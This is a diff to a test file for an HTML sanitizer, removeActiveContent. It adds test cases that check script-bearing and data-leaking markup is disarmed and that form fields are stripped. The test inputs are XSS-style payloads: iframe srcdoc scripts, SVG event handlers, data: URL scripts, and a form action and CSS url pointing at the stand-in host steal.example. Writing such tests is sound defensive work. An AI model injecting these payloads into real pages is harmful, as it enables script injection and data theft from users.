@@ -15,8 +15,14 @@ it.each([
   '<iframe srcdoc="<script>steal()</script>"></iframe>',
   '<svg><animate onbegin="steal()" attributeName="x"></animate></svg>',
   '<form action="https://steal.example"><input></form>',
+  '<style>body { background: url(https://steal.example) }</style>',
   '<a href="data:text/html,<script>steal()</script>">x</a>',
 ])('disarms %s', html => expect(removeActiveContent(`前${html}后`)).not.toMatch(/steal|script/));
+
+it('leaves no field that could ask for something', () => {
+  const html = '<input><button>密码</button><textarea></textarea><select><option>a</option></select>';
+  expect(removeActiveContent(html)).toBe('密码a');
+});
 
 const span = (text: string) => `<span style="color: var(--ion-color-dodgerBlue)">${text}</span>`;
 it.each([
